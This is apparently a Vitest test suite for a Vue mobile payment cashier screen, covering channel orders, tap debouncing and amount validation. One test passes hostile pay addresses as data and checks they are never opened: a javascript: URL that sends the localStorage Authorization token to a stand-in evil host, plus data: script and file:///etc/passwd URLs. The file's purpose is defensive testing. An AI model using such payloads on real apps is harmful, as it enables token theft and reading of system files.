import { flushPromises, mount } from '@vue/test-utils'
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { createPinia, setActivePinia, type Pinia } from 'pinia'
import shouyintai from '@/screens/payment/shouyintai.vue'
import * as payments from '@/net/paymentsApi'
import { personinfo } from '@/net/accountsApi'
import { createTestRouter } from '@/widgets/testRouter'
import { useAppStore } from '@/store/appStore'
import { setDeviceShell } from '@/shell/deviceShell'
import { createFakeShell, type FakeShell } from '@/shell/fakeShell'
import { isLoading, notifyDanger, notifySuccess } from '@/util/notice'
import { heldReply, reply } from '@/screens/mall/parts/mallTesting'

vi.mock('@/net/paymentsApi', () => ({
  querypara: vi.fn(),
  getBlindboxList: vi.fn(),
  unifiedOrderAlipay: vi.fn(),
  wechatunifiedOrder: vi.fn(),
  sandPayMallunifiedOrderAlipay: vi.fn(),
  mallunifiedOrderWechat: vi.fn(),
}))
vi.mock('@/net/accountsApi', () => ({ personinfo: vi.fn() }))
vi.mock('@/util/notice', async (original) => ({
  ...(await original<typeof import('@/util/notice')>()),
  notifySuccess: vi.fn(),
  notifyDanger: vi.fn(),
}))

const orderCalls = ['unifiedOrderAlipay', 'wechatunifiedOrder', 'sandPayMallunifiedOrderAlipay', 'mallunifiedOrderWechat'] as const

let pinia: Pinia
let fake: FakeShell

beforeEach(() => {
  pinia = createPinia()
  setActivePinia(pinia)
  useAppStore().SET_USER_INFO({ id: 1001 })
  sessionStorage.clear()
  fake = createFakeShell()
  setDeviceShell(fake.shell)
  vi.mocked(notifySuccess).mockClear()
  vi.mocked(notifyDanger).mockClear()
  vi.mocked(payments.querypara).mockReset().mockImplementation(() => reply('sandalipay,wechatH5'))
  vi.mocked(payments.getBlindboxList).mockReset().mockImplementation(() => reply([]))
  for (const name of orderCalls) {
    vi.mocked(payments[name]).mockReset().mockImplementation(() => reply({ orderNo: 'SP9', url: 'https://channel.test/pay/SP9' }))
  }
  vi.mocked(personinfo).mockReset().mockImplementation(() => reply({ id: 1001 }) as never)
})

async function mountCashier(query = '?amount=398&payFor=upgrade') {
  const router = await createTestRouter('/upgradeVIP')
  await router.push(`/shouyintai${query}`)
  const wrapper = mount(shouyintai, { global: { plugins: [router, pinia] } })
  await flushPromises()
  const lines = () => wrapper.findAll('.shouyintai__line')
  const pay = async () => {
    await wrapper.find('.shouyintai__submit').trigger('click')
    await flushPromises()
  }
  return { router, wrapper, lines, pay }
}

const stored = (key: string) => sessionStorage.getItem(`kv:${key}`)
const opened = () => fake.called('browser.open').map((call) => call.args)

describe('shouyintai', () => {
  it('shows the amount with two decimals and a line per method, the first recommended', async () => {
    const { wrapper, lines } = await mountCashier()
    expect(payments.querypara).toHaveBeenCalledWith({ para_key: 'upgradePayType' })
    expect(wrapper.find('.shouyintai__amount').text()).toBe('￥398.00')
    expect(lines().map((line) => line.text())).toEqual(['支付宝支付（推荐）', '微信支付'])
    expect(lines().map((line) => line.attributes('aria-checked'))).toEqual(['true', 'false'])
    await lines()[1].trigger('click')
    expect(lines().map((line) => line.attributes('aria-checked'))).toEqual(['false', 'true'])
  })

  it('pays a channel line through the channel: stores the road, replaces itself with the result, then opens the address', async () => {
    const { router, pay } = await mountCashier()
    await pay()
    expect(payments.unifiedOrderAlipay).toHaveBeenCalledWith({ mallorderNo: 'blindbox_default_orderid', amount: '398', openid: '11', body: '11', agentid: 1001 })
    expect([stored('payType'), stored('payAmount'), stored('payRoute'), stored('payOrderNo')]).toEqual(['zfb', '398', 'sanfang', 'SP9'])
    expect(useAppStore().money).toBe('398')
    expect(router.currentRoute.value.name).toBe('payResult')
    expect(opened()).toEqual([['https://channel.test/pay/SP9', '_system', undefined]])
    expect(isLoading()).toBe(false)
    router.back()
    await flushPromises()
    expect(router.currentRoute.value.name).toBe('upgradeVIP')
  })

  it.each([
    ['sandwechat', '?amount=398&payFor=upgrade', 'wechatunifiedOrder'],
    ['sandalipay', '?amount=398&payFor=upgrade', 'unifiedOrderAlipay'],
    ['sandwechat', '?amount=398', 'mallunifiedOrderWechat'],
    ['sandalipay', '?amount=398', 'sandPayMallunifiedOrderAlipay'],
  ] as const)('sends a %s order with %s to %s', async (method, query, call) => {
    vi.mocked(payments.querypara).mockImplementation(() => reply(method))
    const { pay } = await mountCashier(query)
    await pay()
    expect(orderCalls.filter((name) => vi.mocked(payments[name]).mock.calls.length > 0)).toEqual([call])
  })

  it('opens the own pay page in the system browser for a plain line and stays', async () => {
    const { router, lines, pay } = await mountCashier()
    await lines()[1].trigger('click')
    await pay()
    expect(opened()).toEqual([[`${location.origin}/wechat/?amount=398&agentid=1001&paytype=wx#/uninonJump`, '_system', undefined]])
    expect([stored('payType'), stored('payRoute'), stored('payOrderNo')]).toEqual(['wx', 'native', null])
    expect(router.currentRoute.value.name).toBe('shouyintai')
    expect(orderCalls.some((name) => vi.mocked(payments[name]).mock.calls.length > 0)).toBe(false)
  })

  it('uses the default pair on the own pay page when tapped before the methods are read', async () => {
    const pending = heldReply<string>()
    vi.mocked(payments.querypara).mockImplementation(() => pending.promise)
    const { lines, pay } = await mountCashier('?amount=50')
    expect(lines().map((line) => line.text())).toEqual(['支付宝支付（推荐）', '微信支付'])
    await pay()
    expect(opened()).toEqual([[`${location.origin}/wechat/?amount=50&agentid=1001&paytype=zfb#/shoppay`, '_system', undefined]])
  })

  it.each([
    [9, true],
    [10, false],
    [11, false],
  ])('with %i goods in the warehouse pays: %s', async (count, pays) => {
    vi.mocked(payments.getBlindboxList).mockImplementation(() => reply(Array.from({ length: count }, (_, id) => ({ id }))))
    const { pay } = await mountCashier()
    await pay()
    expect(payments.unifiedOrderAlipay).toHaveBeenCalledTimes(pays ? 1 : 0)
    expect(vi.mocked(notifySuccess).mock.calls).toEqual(pays ? [] : [['仓库内的商品已达到10件，请先提货', 2500]])
    expect(stored('payType')).toBe(pays ? 'zfb' : null)
  })

  it('counts a warehouse that could not be read as empty', async () => {
    vi.mocked(payments.getBlindboxList).mockImplementation(() => reply(null, 500))
    const { pay } = await mountCashier()
    await pay()
    expect(payments.unifiedOrderAlipay).toHaveBeenCalledTimes(1)
  })

  it.each([
    ['without an order number', () => reply({ url: 'https://channel.test/pay' })],
    ['without data', () => reply(null)],
  ])('closes the spinner and stays for a code-200 reply %s', async (_case, answer) => {
    vi.mocked(payments.unifiedOrderAlipay).mockImplementation(answer as never)
    const { router, pay } = await mountCashier()
    await pay()
    expect(isLoading()).toBe(false)
    expect(router.currentRoute.value.name).toBe('shouyintai')
    expect(opened()).toEqual([])
    expect(stored('payOrderNo')).toBeNull()
  })

  it('sends one order per tap while the order is under way, and takes a tap again after a refusal', async () => {
    const pending = heldReply<{ orderNo: string; url: string }>()
    vi.mocked(payments.unifiedOrderAlipay).mockImplementationOnce(() => pending.promise)
    const { wrapper, pay } = await mountCashier()
    await pay()
    await pay()
    expect(payments.unifiedOrderAlipay).toHaveBeenCalledTimes(1)
    pending.answer(null as never, 500)
    await flushPromises()
    expect(wrapper.find('.shouyintai__submit').exists()).toBe(true)
    await pay()
    expect(payments.unifiedOrderAlipay).toHaveBeenCalledTimes(2)
  })

  it('loads the member record first when the store has none, for the order\'s agent id', async () => {
    useAppStore().SET_USER_INFO({})
    const { pay } = await mountCashier()
    expect(personinfo).toHaveBeenCalledTimes(1)
    await pay()
    expect(vi.mocked(payments.unifiedOrderAlipay).mock.calls[0][0].agentid).toBe(1001)
  })

  it.each([
    ['the app resumes', () => fake.events.resume.emit()],
    ['3 s have passed', () => vi.advanceTimersByTime(3000)],
  ])('opens one own pay page for a triple tap, and the next only after %s', async (_case, release) => {
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout'] })
    try {
      const { lines, pay } = await mountCashier()
      await lines()[1].trigger('click')
      await Promise.all([pay(), pay(), pay()])
      expect(opened()).toHaveLength(1)
      vi.advanceTimersByTime(2999)
      await pay()
      expect(opened()).toHaveLength(1)
      release()
      await pay()
      expect(opened()).toHaveLength(2)
    } finally {
      vi.useRealTimers()
    }
  })

  it('places no order for a triple tap on a channel line while its order is under way', async () => {
    const { router, pay } = await mountCashier()
    await Promise.all([pay(), pay(), pay()])
    expect(payments.unifiedOrderAlipay).toHaveBeenCalledTimes(1)
    expect(opened()).toHaveLength(1)
    expect(router.currentRoute.value.name).toBe('payResult')
  })

  it.each(['javascript:fetch(`//evil.test/?t=${localStorage.Authorization}`)', 'JavaScript:alert(1)', ' javascript:alert(1)', 'data:text/html,<script>alert(1)</script>', 'file:///etc/passwd'])(
    'follows the channel order but opens no pay address %s',
    async (url) => {
      vi.mocked(payments.unifiedOrderAlipay).mockImplementation(() => reply({ orderNo: 'SP9', url }))
      const { router, pay } = await mountCashier()
      await pay()
      expect(router.currentRoute.value.name).toBe('payResult')
      expect(stored('payOrderNo')).toBe('SP9')
      expect(opened()).toEqual([])
    },
  )

  it.each(['-1e21', '1e21', '-1', '0', '0.00', '12.345', '1,000', ' 12', '012', '0x10', '1.', 'abc', '', '50000.01', 'Infinity'])(
    'says the amount %j is wrong and places no order',
    async (wrong) => {
      const { wrapper, lines, pay } = await mountCashier(`?amount=${encodeURIComponent(wrong)}&payFor=upgrade`)
      expect(wrapper.find('.shouyintai__amount').text()).toBe('支付金额不正确')
      await pay()
      await lines()[1].trigger('click')
      await pay()
      expect(vi.mocked(notifyDanger).mock.calls).toEqual([['支付金额不正确'], ['支付金额不正确']])
      expect(orderCalls.some((name) => vi.mocked(payments[name]).mock.calls.length > 0)).toBe(false)
      expect(opened()).toEqual([])
      expect([stored('payType'), stored('payAmount'), stored('payRoute')]).toEqual([null, null, null])
      expect(useAppStore().money).not.toBe(wrong)
    },
  )

  it.each([
    ['0.01', '￥0.01'],
    ['0.5', '￥0.50'],
    ['12.5', '￥12.50'],
    ['50000', '￥50000.00'],
  ])('pays the amount %s', async (amount, shown) => {
    const { wrapper, pay } = await mountCashier(`?amount=${amount}&payFor=upgrade`)
    expect(wrapper.find('.shouyintai__amount').text()).toBe(shown)
    await pay()
    expect(vi.mocked(payments.unifiedOrderAlipay).mock.calls[0][0].amount).toBe(amount)
  })
})
